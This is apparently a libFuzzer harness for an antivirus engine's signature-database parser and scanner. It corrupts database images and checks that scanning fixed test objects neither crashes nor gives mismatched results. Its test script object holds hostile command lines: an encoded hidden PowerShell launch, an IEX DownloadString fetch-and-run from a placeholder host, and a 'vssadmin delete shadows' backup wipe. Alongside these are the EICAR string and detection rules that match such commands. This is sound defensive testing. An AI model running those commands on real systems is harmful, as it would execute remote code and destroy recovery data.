// A hostile database image under the whole scan pipeline. The content hash proves nothing
// about origin, so it is not checked: whatever parses is handed to a Scanner, which scans
// a few fixed objects (EICAR text, a script, a real PE, real ZIPs, random and zero bytes).
// Every image must end in an error or a report: no crash, hang, stray read or huge
// allocation.
//
// The first input byte picks the mode. Below RAW_MODE_END the rest is the image itself.
// Otherwise it is a list of patches over one of a few well-formed base images (the built-in
// baseline and images compiled here from small rule texts): random images rarely get past
// the section table, patched ones reach the record decoders, the automaton, the side list
// and the VM. A patch is (op, position, value): op picks XOR of a byte or a u32 store, in
// the section bytes or in the section table.
//
// The image's automaton is also built into an AcScanner directly (a one-file scan does not
// build one), and its hits over every object must equal the plain AcView scan's.
//
// KAVEX_FUZZ_WRITE_SEEDS=<dir> makes the first run write one seed per base image into
// <dir> (raw and unpatched), then go on as usual.
#include <cstddef>
#include <cstdint>
#include <cstdio>
#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <iterator>
#include <string>
#include <string_view>
#include <utility>
#include <vector>

#include <nlohmann/json.hpp>

#include "kavex/ac.hpp"
#include "kavex/bytes.hpp"
#include "kavex/compile.hpp"
#include "kavex/db.hpp"
#include "kavex/scan.hpp"

#include "ac_scanner.hpp"
#include "data/baseline.hpp"

namespace {

using namespace kavex;

// Mode bytes below this read the rest of the input as a raw image.
constexpr std::uint8_t RAW_MODE_END = 0x40;
// Bytes of one patch: op, u32 position, u32 value.
constexpr std::size_t PATCH_SIZE = 9;
// Patches applied at most, so one input stays quick.
constexpr std::size_t MAX_PATCHES = 64;
// Hits compared between the two automaton scans before both stop.
constexpr std::size_t MAX_COMPARED_HITS = 100'000;
// Bytes of the random and zero objects.
constexpr std::size_t FILLER_SIZE = 4096;

constexpr std::string_view EICAR =
    R"(X5O!P%@AP[4\PZX54(P^)7CC)7}$EICAR-STANDARD-ANTIVIRUS-TEST-FILE!$H+H*)";
constexpr std::string_view SCRIPT =
    "#!/bin/sh\n"
    "powershell -w hidden -enc SQBFAFgAKABOAGUAdwA=\n"
    "IEX(New-Object Net.WebClient).DownloadString('http://x.invalid/a')\n"
    "vssadmin delete shadows /all /quiet\n"
    "<script>eval(unescape('%75%6e'))</script>\n"
    "KAVEX-AV-TEST-SYNTHETIC-MARKER-NOT-MALWARE-v1\n";

// Rule texts whose images serve as bases: short strings that land in the side list,
// masked hex, case-free strings, offsets and ranges, counts, PE facts and imports.
constexpr std::string_view RULES_A = R"(
rule Fz.Side {
  strings:
    $a = "IE"
    $b = { 4D 5A }
    $c = "sh"
  condition:
    $b at 0 or (#a >= 1 and $c in (0..64))
}
rule Fz.Masked {
  meta:
    confidence = high
  strings:
    $h = { 45 49 ?? 41 52 2D }
    $n = "downloadstring" nocase
    $w = "Net.WebClient"
  condition:
    ($h or $n) and $w and filesize < 100000 and entropy < 7.9
}
)";
constexpr std::string_view RULES_B = R"(
rule Fz.Pe {
  meta:
    filetype = pe
  strings:
    $mz = { 4D 5A 90 00 }
    $t = "This program"
  condition:
    $mz at 0 and pe.is_pe and pe.sections < 10 and pe.imports("kernel32.dll!virtualalloc")
      and not pe.is_dll and pe.overlay < 1000000 and pe.anomalies < 50
      and pe.max_section_entropy < 8.0 and pe.max_exec_entropy >= 0.0
}
rule Fz.Any {
  strings:
    $a = "EICAR"
    $b = "delete shadows"
    $c = { 3C 73 63 72 69 70 74 }
  condition:
    2 of them or all of them or (any of them and not pe.has_tls)
}
)";

std::vector<std::uint8_t> read_fixture(std::string_view rel) {
  const std::filesystem::path root =
      std::filesystem::path(__FILE__).parent_path().parent_path() / "tests" / "fixtures";
  std::ifstream in(root / rel, std::ios::binary);
  return {std::istreambuf_iterator<char>(in), std::istreambuf_iterator<char>()};
}

struct Fixture {
  std::vector<Bytes> bases;
  std::vector<Bytes> objects;
};

Bytes compile_or_empty(std::string_view text) {
  auto out = compile::compile_source(text, 7);
  if (!out) std::fprintf(stderr, "base image not compiled: %s\n", out.error().to_string().c_str());
  return out ? std::move(out->bytes) : Bytes{};
}

// An image with hash lists (SHA-256 with sizes, MD5, known-good) beside a rule.
Bytes hash_image(const std::vector<Bytes>& objects) {
  auto parsed = rules::parse(as_bytes(RULES_A));
  compile::CompileInput input;
  if (parsed) input.rules = std::move(*parsed);
  for (std::size_t i = 0; i < objects.size(); ++i) {
    const auto& o = objects[i];
    if (i % 3 == 0) input.bad_hashes.push_back({*sha256(o), i % 2 == 0 ? 0 : o.size(), "Fz.Sha"});
    if (i % 3 == 1) input.bad_md5.push_back({*md5(o), o.size(), "Fz.Md5"});
    if (i % 3 == 2) input.good_hashes.push_back({*sha256(o), "good"});
  }
  auto out = compile::compile(std::move(input));
  if (!out) std::fprintf(stderr, "base image not compiled: %s\n", out.error().to_string().c_str());
  return out ? std::move(out->bytes) : Bytes{};
}

Fixture make_fixture() {
  Fixture f;
  f.objects.emplace_back(as_bytes(EICAR).begin(), as_bytes(EICAR).end());
  f.objects.emplace_back(as_bytes(SCRIPT).begin(), as_bytes(SCRIPT).end());
  for (const char* rel : {"pe/inject64.exe", "archives/stored.zip", "scan/nested5.zip"}) {
    Bytes b = read_fixture(rel);
    if (!b.empty()) f.objects.push_back(std::move(b));
  }
  Bytes noise(FILLER_SIZE);
  std::uint32_t x = 0x9E3779B9;
  for (auto& b : noise) {
    x ^= x << 13;
    x ^= x >> 17;
    x ^= x << 5;
    b = static_cast<std::uint8_t>(x);
  }
  f.objects.push_back(std::move(noise));
  f.objects.emplace_back(FILLER_SIZE, std::uint8_t{0});

  f.bases.emplace_back(data::BUILTIN_BASELINE_DB.begin(), data::BUILTIN_BASELINE_DB.end());
  for (Bytes b : {compile_or_empty(RULES_A), compile_or_empty(RULES_B), hash_image(f.objects)}) {
    if (!b.empty()) f.bases.push_back(std::move(b));
  }
  return f;
}

const Fixture& fixture() {
  static const Fixture f = make_fixture();
  return f;
}

void write_seeds(const std::filesystem::path& dir) {
  const Fixture& f = fixture();
  std::filesystem::create_directories(dir);
  for (std::size_t i = 0; i < f.bases.size(); ++i) {
    std::ofstream raw(dir / ("raw" + std::to_string(i)), std::ios::binary);
    raw.put(0);
    raw.write(reinterpret_cast<const char*>(f.bases[i].data()),
              static_cast<std::streamsize>(f.bases[i].size()));
    std::ofstream patched(dir / ("patch" + std::to_string(i)), std::ios::binary);
    patched.put(static_cast<char>(RAW_MODE_END + i));
  }
}

// The section table's end in a base image (its header is well formed).
std::size_t table_end(const Bytes& image) {
  const std::uint64_t n = read_u32(image, db::HEADER_SECTION_COUNT_OFF).value_or(0);
  return static_cast<std::size_t>(db::HEADER_SIZE + n * db::SECTION_ENTRY_SIZE);
}

Bytes patched_image(std::uint8_t mode, ByteView patches) {
  const Fixture& f = fixture();
  Bytes image = f.bases[(mode - RAW_MODE_END) % f.bases.size()];
  const std::size_t table_lo = db::HEADER_SIZE;
  const std::size_t table_hi = table_end(image);
  const std::size_t body_lo = table_hi;
  const std::size_t body_hi = image.size();
  if (body_hi <= body_lo + 4 || table_hi <= table_lo + 4) return image;
  for (std::size_t k = 0; k < MAX_PATCHES && (k + 1) * PATCH_SIZE <= patches.size(); ++k) {
    Cursor c(patches, k * PATCH_SIZE);
    const std::uint8_t op = c.u8().value_or(0);
    const std::uint32_t pos = c.u32().value_or(0);
    const std::uint32_t value = c.u32().value_or(0);
    const bool in_table = (op & 4) != 0;
    const std::size_t lo = in_table ? table_lo : body_lo;
    const std::size_t hi = in_table ? table_hi : body_hi;
    if ((op & 1) == 0) {
      image[lo + pos % (hi - lo)] ^= static_cast<std::uint8_t>(value | 1);
    } else {
      const std::size_t at = lo + (pos % (hi - lo - 4) & ~std::size_t{3});
      for (std::size_t i = 0; i < 4; ++i) {
        image[at + i] = static_cast<std::uint8_t>(value >> (8 * i));
      }
    }
  }
  return image;
}

}  // namespace

extern "C" int LLVMFuzzerInitialize(int*, char***) {
  if (const char* dir = std::getenv("KAVEX_FUZZ_WRITE_SEEDS")) write_seeds(dir);
  return 0;
}

extern "C" int LLVMFuzzerTestOneInput(const std::uint8_t* data, std::size_t size) {
  if (size == 0) return 0;
  const ByteView input(data, size);
  const std::uint8_t mode = input[0];
  const Bytes image = mode < RAW_MODE_END ? Bytes(input.begin() + 1, input.end())
                                          : patched_image(mode, input.subspan(1));
  auto parsed = db::Database::parse(image);
  if (!parsed) return 0;
  (void)parsed->meta();
  if (const auto view = parsed->automaton()) {
    const ac::AcScanner accelerated(*view);
    using Hit = std::pair<std::uint64_t, std::uint32_t>;
    for (const Bytes& object : fixture().objects) {
      std::vector<Hit> plain;
      std::vector<Hit> fast;
      view->scan(object, [&](std::uint64_t end, std::uint32_t atom) {
        plain.emplace_back(end, atom);
        return plain.size() < MAX_COMPARED_HITS;
      });
      accelerated.scan(object, [&](std::uint64_t end, std::uint32_t atom) {
        fast.emplace_back(end, atom);
        return fast.size() < MAX_COMPARED_HITS;
      });
      if (plain != fast) std::abort();
    }
  }
  scan::Scanner scanner(*parsed);
  // Some inputs also run with a small hit budget, which ends the automaton pass early.
  if ((mode & 0x10) != 0) scanner.atom_hit_budget = 3;
  for (const Bytes& object : fixture().objects) {
    scan::FileReport report = scanner.scan_bytes(object, "fuzz", verdict::Attestation::Unattested);
    (void)report.findings();
  }
  return 0;
}
